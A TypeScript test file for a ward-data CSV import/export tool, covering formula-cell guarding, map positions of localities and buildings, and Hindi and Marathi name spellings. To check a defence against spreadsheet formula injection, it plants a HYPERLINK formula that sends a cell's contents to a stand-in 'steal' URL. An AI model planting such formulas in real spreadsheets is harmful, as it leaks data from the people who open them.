import { mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { beforeAll, describe, expect, it } from 'vitest';
import { DEMO_WARD_FOLDER } from '../src/seed/demo-ward.ts';
import { readSheet, sheetText } from '../src/ward/sheetFiles.ts';
import {
  countsOf,
  db,
  demoCopy,
  editLine,
  filesOf,
  linesOf,
  run,
  scratch,
  snapshot,
  useImportDatabase,
  lastExport,
} from './wardImportKit.ts';

useImportDatabase();
// The demo ward in the database, for the tests that export it and import it back.
beforeAll(async () => {
  await run(demoCopy());
});

describe('cells a spreadsheet would run as formulas', () => {
  it.each([
    ['=HYPERLINK("http://x.example","click")', `"'=HYPERLINK(""http://x.example"",""click"")"`],
    ['+91 98220 00000', "'+91 98220 00000"],
    ['-rest of the text', "'-rest of the text"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\tTabbed', "'\tTabbed"],
    ['\rReturned', `"'\rReturned"`],
    ["'=quoted already", "''=quoted already"],
    ['-12.5', '-12.5'],
    ["O'Brien", "O'Brien"],
    ["'plain quote", "'plain quote"],
  ])('writes %j as %j and reads it back as it was', async (cell, written) => {
    const folder = mkdtempSync(path.join(scratch, 'cells-'));
    writeFileSync(path.join(folder, 'sheet.csv'), sheetText(['cell'], [{ cell }]));
    expect(readFileSync(path.join(folder, 'sheet.csv'), 'utf8')).toBe(`cell\n${written}\n`);
    expect((await readSheet(folder, 'sheet.csv', ['cell'])).rows[0]?.cells.cell).toBe(cell);
  });

  it('exports an officer named with a formula guarded, and imports it back unchanged', async () => {
    const formula = '=HYPERLINK("http://x.example/steal?"&A1,"Rohan")';
    await db
      .updateTable('appUser')
      .set({ firstName: formula })
      .where('mobileNumber', '=', '9000000003')
      .execute();
    const exported = await snapshot();
    expect(exported['accounts.csv']).toContain(`'=HYPERLINK(`);
    expect(exported['accounts.csv']).not.toMatch(/,"?=HYPERLINK/);
    const folder = lastExport();
    const again = await run(folder);
    expect(again.issues).toEqual([]);
    expect(countsOf(again, 'accounts')).toMatchObject({ created: 0, updated: 0 });
    const officer = await db
      .selectFrom('appUser')
      .select('firstName')
      .where('mobileNumber', '=', '9000000003')
      .executeTakeFirstOrThrow();
    expect(officer.firstName).toBe(formula);
  });
});

describe('positions of localities and buildings', () => {
  /** Gives a copy's place sheets the position columns, with the cells a row names. */
  function withPositions(folder: string, cells: Record<string, string> = {}): void {
    for (const sheet of ['localities.csv', 'buildings.csv']) {
      const [header, ...rows] = linesOf(path.join(folder, sheet));
      const at = header.split(',').indexOf(sheet === 'localities.csv' ? 'locality' : 'building');
      const name = (row: string) => row.split(',')[at] ?? '';
      writeFileSync(
        path.join(folder, sheet),
        `${[`${header},latitude,longitude`, ...rows.map((r) => `${r},${cells[name(r)] ?? ','}`)].join('\n')}\n`,
      );
    }
  }
  const positionOf = async (table: 'locality' | 'building', name: string) =>
    table === 'locality'
      ? db
          .selectFrom('locality')
          .select(['latitude', 'longitude'])
          .where('localityName', '=', name)
          .executeTakeFirstOrThrow()
      : db
          .selectFrom('building')
          .select(['latitude', 'longitude'])
          .where('buildingName', '=', name)
          .executeTakeFirstOrThrow();

  it('writes them on import, gives them back on export, and keeps them for a sheet without them', async () => {
    const folder = demoCopy();
    withPositions(folder, {
      Kelvara: '18.5201,73.8521',
      'Sunrise Heights B Wing': '-18.5,73.86',
    });
    const result = await run(folder);
    expect(result.issues).toEqual([]);
    expect(await positionOf('locality', 'Kelvara')).toEqual({
      latitude: 18.5201,
      longitude: 73.8521,
    });
    expect(await positionOf('building', 'Sunrise Heights B Wing')).toEqual({
      latitude: -18.5,
      longitude: 73.86,
    });
    expect(await positionOf('locality', 'Ostin')).toEqual({ latitude: null, longitude: null });

    const exported = await snapshot();
    expect(exported['localities.csv']).toContain('\nWard 70,Kelvara,केलवरा,केलवरा,18.5201,73.8521\n');
    expect(exported['localities.csv']).toContain('\nWard 70,Ostin,ओस्टिन,ओस्टिन,,\n');
    expect(exported['buildings.csv']).toMatch(/^ward,boothGroup,building,latitude,longitude\n/);
    expect(exported['buildings.csv']).toContain(',Sunrise Heights B Wing,-18.5,73.86\n');
    // The export imports back as it is.
    const again = await run(lastExport());
    expect(again.issues).toEqual([]);
    expect(countsOf(again, 'localities')).toMatchObject({ created: 0, updated: 0 });
    expect(countsOf(again, 'buildings')).toMatchObject({ created: 0, updated: 0 });

    // An older sheet, without the columns, imports and leaves the positions as they are.
    const older = demoCopy();
    const before = await run(older, true);
    expect(before.issues).toEqual([]);
    expect(countsOf(before, 'localities')).toMatchObject({ updated: 0 });
    expect((await run(older)).written).toBe(true);
    expect(await positionOf('locality', 'Kelvara')).toEqual({
      latitude: 18.5201,
      longitude: 73.8521,
    });

    // Emptied cells unset a position.
    const cleared = demoCopy();
    withPositions(cleared, { 'Sunrise Heights B Wing': '-18.5,73.86' });
    const unset = await run(cleared);
    expect(unset.issues).toEqual([]);
    expect(countsOf(unset, 'localities')).toMatchObject({ updated: 1 });
    expect(await positionOf('locality', 'Kelvara')).toEqual({ latitude: null, longitude: null });
  });

  it.each([
    [
      'a latitude without a longitude',
      'localities.csv',
      'Kelvara',
      '18.52,',
      'longitude',
      /is needed with the other one/,
    ],
    [
      'a longitude without a latitude',
      'localities.csv',
      'Kelvara',
      ',73.85',
      'latitude',
      /is needed with the other one/,
    ],
    [
      'a latitude past the pole',
      'localities.csv',
      'Ostin',
      '91,73.85',
      'latitude',
      /"91" is not a number from -90 to 90/,
    ],
    [
      'a longitude out of range',
      'buildings.csv',
      'Sunrise Heights A Wing',
      '18.5,181',
      'longitude',
      /"181" is not a number from -180 to 180/,
    ],
    [
      'a word for a latitude',
      'buildings.csv',
      'Sunrise Heights A Wing',
      'north,73.85',
      'latitude',
      /"north" is not a number/,
    ],
  ])(
    'refuses %s as a bad row naming the column',
    async (_case, file, name, cells, column, problem) => {
      const folder = demoCopy();
      withPositions(folder, { [name]: cells });
      const line = linesOf(path.join(folder, file)).findIndex((l) => l.includes(`,${name},`)) + 1;
      const before = await snapshot();
      const result = await run(folder);
      expect(result.written).toBe(false);
      expect(result.issues).toEqual([
        expect.objectContaining({ file, line, column, problem: expect.stringMatching(problem) }),
      ]);
      expect(await snapshot()).toEqual(before);
    },
  );
});

describe('Hindi and Marathi spellings of fund and booth-group names', () => {
  const spelled = async () => ({
    fund: await db
      .selectFrom('budget')
      .select(['idBudget', 'budgetDescriptionHi', 'budgetDescriptionMr'])
      .where('budgetDescription', '=', 'Special fund for the storm-water drains')
      .executeTakeFirstOrThrow(),
    group: await db
      .selectFrom('boothGroup')
      .select(['idBoothGroup', 'boothGroupNameHi', 'boothGroupNameMr'])
      .where('boothGroupName', '=', 'Booth Group C')
      .executeTakeFirstOrThrow(),
  });

  it('change in place, come back on export, and may be left out of a sheet', async () => {
    await run(DEMO_WARD_FOLDER);
    const before = await spelled();
    const folder = demoCopy();
    editLine(
      folder,
      'budgets.csv',
      2,
      'Ward 70,2026-27,Special fund,Special fund for the storm-water drains,₹ 45 Lakh,नाला निधि,',
    );
    editLine(folder, 'booth-groups.csv', 4, 'Ward 70,Ostin,Booth Group C,,गट क');
    const result = await run(folder);
    expect(result.issues).toEqual([]);
    expect(countsOf(result, 'budgets')).toMatchObject({ created: 0, updated: 1 });
    expect(countsOf(result, 'booth groups')).toMatchObject({ created: 0, updated: 1 });
    expect(await spelled()).toEqual({
      fund: {
        idBudget: before.fund.idBudget,
        budgetDescriptionHi: 'नाला निधि',
        budgetDescriptionMr: null,
      },
      group: {
        idBoothGroup: before.group.idBoothGroup,
        boothGroupNameHi: null,
        boothGroupNameMr: 'गट क',
      },
    });
    const exported = await snapshot();
    const edited = filesOf(folder);
    for (const sheet of ['budgets.csv', 'booth-groups.csv']) {
      expect(exported[sheet]).toBe(edited[sheet]);
    }

    // A ward's older sheets, without the columns, still import.
    const older = demoCopy();
    for (const sheet of ['budgets.csv', 'booth-groups.csv']) {
      const lines = linesOf(path.join(older, sheet)).map((l) =>
        l.split(',').slice(0, -2).join(','),
      );
      writeFileSync(path.join(older, sheet), `${lines.join('\n')}\n`);
    }
    expect((await run(older)).issues).toEqual([]);
    await run(DEMO_WARD_FOLDER);
    expect(await spelled()).toEqual(before);
  });
});
